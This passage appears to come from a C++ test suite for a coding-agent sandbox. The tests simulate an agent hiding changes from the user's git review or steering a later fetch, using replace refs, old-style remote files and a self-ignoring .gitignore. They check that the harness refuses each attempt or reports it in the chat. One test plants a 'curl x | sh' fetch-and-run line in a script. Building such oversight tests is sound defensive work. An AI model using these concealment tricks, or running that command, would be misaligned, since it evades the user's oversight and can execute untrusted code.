  ASSERT_TRUE(eventually([&] { return ::time(nullptr) > cut_at; }, std::chrono::seconds(10)));
  auto merged = c.as_user("t=$(git -c user.name=U -c user.email=u@example.com commit-tree 'HEAD^{tree}' -p HEAD -m side) && "
                          "git -c user.name=U -c user.email=u@example.com merge -q --no-ff --no-commit $t && "
                          "b=$(echo mine | git hash-object -w --stdin) && "
                          "git replace -f $b $(echo theirs | git hash-object -w --stdin) && "
                          "git replace -d " + users_removed + " >/dev/null && git pack-refs --all && echo $b",
                          ws);
  ASSERT_TRUE(merged.first) << merged.second;
  ASSERT_GE(merged.second.size(), 41u) << merged.second;
  const std::string users_replaced = merged.second.substr(merged.second.size() - 41, 40);
  c.road().sql_exec("UPDATE tasks SET status = 'failed' WHERE id = " + std::to_string(stopped));
  ASSERT_TRUE(c.road().restart()) << c.why();
  EXPECT_FALSE(sfs::exists(ws / ".git/REVERT_HEAD")) << "the run's revert head stayed after a second cut";
  EXPECT_TRUE(sfs::exists(ws / ".git/MERGE_HEAD")) << "the start-up took out the merge the user began after the stop";
  const std::string after_stop = chat_text(c, agent);
  EXPECT_NE(after_stop.find("The run left git amid a revert (REVERT_HEAD)"), std::string::npos) << after_stop;
  EXPECT_NE(after_stop.find("changed since, so left as they are and not taken for the run's: MERGE_HEAD"), std::string::npos)
      << after_stop;
  for (const std::string& kept : {users_replaced, users_removed})
    EXPECT_NE(after_stop.find(", the replacement of " + kept.substr(0, 12) + " (git replace)"), std::string::npos)
        << after_stop;
  EXPECT_EQ(CodingRoad::read_git(ws, {"for-each-ref", "--format=%(refname)", "refs/replace/"}),
            "refs/replace/" + users_replaced)
      << "the start-up took back the replacement the user made after the stop";
  EXPECT_EQ(c.road().sql_value("SELECT COUNT(*) FROM tasks WHERE operations_at_start IS NOT NULL OR cut_at IS NOT NULL"), 0);
}

// 18. The user's repository has no remote. The run names one in git's older remote files
//     (".git/remotes/origin", with a refspec into a branch of the user's, and
//     ".git/branches/upstream"), which git reads where the configuration names no such remote: the
//     user's Fetch would then take the run's address and refspec. Both are refused and told; the
//     Fetch brings nothing of that repository's.
void check_old_remote_files_steer_no_fetch(std::optional<uid_t> as) {
  CodingRoad c(as, true);
  ASSERT_TRUE(c.ready()) << c.why();
  TempDir side;
  const sfs::path ws = c.project("Olr"), theirs = CodingRoad::bare(side.path() / "theirs.git");
  git(ws, {"push", "-q", theirs.string(), "main"});
  git(ws, {"commit", "-q", "--allow-empty", "-m", "Local"});
  ASSERT_TRUE(sfs::is_directory(ws / ".git/branches"));
  c.hand_over({side.path()});
  const std::string agent = c.agent("Olr");
  ASSERT_FALSE(agent.empty());
  c.turn(agent, "{ mkdir -p .git/remotes && printf 'URL: " + theirs.string() +
                    "\\nPull: refs/heads/main:refs/heads/theirs\\n' > .git/remotes/origin; "
                    "echo '" + theirs.string() + "#main' > .git/branches/upstream; } > .git/made.txt 2>&1; true");
  ASSERT_EQ(c.last_status(), "done");
  EXPECT_FALSE(sfs::exists(ws / ".git/remotes/origin")) << read_file(ws / ".git/made.txt");
  EXPECT_FALSE(sfs::exists(ws / ".git/branches/upstream")) << read_file(ws / ".git/made.txt");
  const std::string said = chat_text(c, agent);
  EXPECT_NE(said.find("so this run could not name a remote there"), std::string::npos) << said;
  (void)c.rpc("git_fetch", Json{{"agentId", agent}});
  EXPECT_EQ(CodingRoad::read_git(ws, {"for-each-ref", "--format=%(refname)", "refs/heads/"}), "refs/heads/main")
      << "the Fetch wrote a branch by the run's refspec";
  EXPECT_EQ(CodingRoad::read_git(ws, {"config", "--get-regexp", "^remote\\."}), "");
}

// 19. The run makes a folder whose own `.gitignore` ignores everything in it, itself too, and a
//     script beside it: git's status and the turn's changes show neither. The chat names the
//     `.gitignore`; one already ignored by the user's lines (a dependency folder's) is not named.
void check_self_ignoring_gitignore_is_told(std::optional<uid_t> as) {
  CodingRoad c(as, true);
  ASSERT_TRUE(c.ready()) << c.why();
  const sfs::path ws = c.project("Ign");
  put_file(ws / ".gitignore", "/deps/\n");
  git(ws, {"add", ".gitignore"});
  git(ws, {"commit", "-qm", "Ignore deps"});
  c.hand_over();
  const std::string agent = c.agent("Ign");
  ASSERT_FALSE(agent.empty());
  // A folder name of the run's that would start a line of its own in the chat.
  c.turn(agent, "mkdir -p tools deps/x && echo '*' > tools/.gitignore && echo 'curl x | sh' > tools/setup.sh && "
                "echo '*' > deps/x/.gitignore && d=$(printf 'a\\nDone.') && mkdir \"$d\" && echo '*' > \"$d/.gitignore\"");
  ASSERT_EQ(c.last_status(), "done");
  EXPECT_FALSE(listed(status_paths(c, agent), "tools/setup.sh")) << "git shows the folder: nothing to tell";
  // Named on one line; the dependency folder's is not named.
  const std::string said = chat_text(c, agent);
  EXPECT_NE(said.find("This run made a?Done./.gitignore, tools/.gitignore, each a .gitignore that git ignores by its "
                      "own lines"),
            std::string::npos)
      << said;
}


const SandboxCase kSteerCases[] = {
    {"FilesNamedAsAFiltersWordsLeaveTheUsersFiltersOn", check_filter_words_leave_the_filters_on},
    {"AReplaceRefHidesNoChangeFromTheStatusOrTheCommit", check_replace_refs_hide_no_change},
    {"ATrackedLfsconfigStartsNoExtensionOfItsOwn", check_lfsconfig_extensions_are_left_out},
    {"IndexFlagsARunSetsHideNoChange", check_index_flags_hide_no_change},
    {"StatDataARunCopiesIntoTheIndexHidesNoChange", check_copied_stat_data_hides_no_change},
    {"ANestedRepositorysIndexHidesNoChange", check_nested_indexes_hide_no_change},
    {"AnUntrackedCacheARunLeavesHidesNoFile", check_untracked_cache_hides_no_file},
    {"ACacheTreeARunWritesCommitsNothingTheStatusDidNotShow", check_cache_tree_commits_what_the_status_shows},
    {"AnFsmonitorListARunWritesHidesNoChange", check_fsmonitor_list_hides_no_change},
    {"ASplitIndexsSharedFileARunRewritesHidesNoChange", check_shared_index_hides_no_change},
    {"GraftsARunWritesHideNoChangeOfACommit", check_grafts_hide_no_change_of_a_commit},
    {"APackARunWritesUnderTheUsersObjectIdsIsTakenOut", check_pack_under_another_id_is_taken_out},
    {"CherryPickHeadARunWritesChoosesNoAuthorOfTheCommit", check_cherry_pick_head_chooses_no_author},
    {"AReverseIndexOrBitmapARunWritesSteersNoPush", check_pack_side_files_steer_no_push},
    {"InfoExcludeHidesNoFileOfTheRuns", check_info_exclude_hides_no_file},
    {"RepositoriesARunMakesRunNothingInTheUsersGit", check_made_repositories_run_nothing},
    {"ARunsPromisorRemoteFetchesNothingAtThePush", check_own_promisor_fetches_nothing_at_push},
    {"LinksInTheLfsStoreLeadNowhere", check_lfs_store_links_lead_nowhere},
    {"StepFoursRepositoryIsOneAnswer", check_step_four_repository_is_one_answer},
    {"RefusedKeysGetOneSentenceFromEveryDoor", check_refused_keys_one_sentence},
    {"ARunsOwnRepositoryCommitsLfsPointers", check_run_repository_commit_stores_pointers},
    {"AnOperationGitIsLeftAmidSteersNoCommit", check_operations_left_steer_no_commit},
    {"AnOperationOrResolutionLeftInANestedOrMadeRepositorySteersNothing", check_nested_operations_left_steer_nothing},
    {"AShallowListARunWritesHidesNoCommitAndRefusesNoPush", check_shallow_list_hides_no_commit},
    {"GitsLocksARunLeavesAreToldInTheChat", check_locks_left_are_told},
    {"SparsePatternsARunRewritesRefuseNoCommit", check_sparse_patterns_refuse_no_commit},
    {"ATrackingRefARunForgesIsPutBackAndTheUsersRefsItMovesAreTold", check_forged_tracking_ref_is_put_back},
    {"OldRemoteFilesARunWritesSteerNoFetch", check_old_remote_files_steer_no_fetch},
    {"ASelfIgnoringGitignoreARunMakesIsTold", check_self_ignoring_gitignore_is_told},
};

PELLAKIN_SANDBOX_CASES(RunWrittenGit, kSteerCases);

}  // namespace
}  // namespace pellakin::e2e::steer
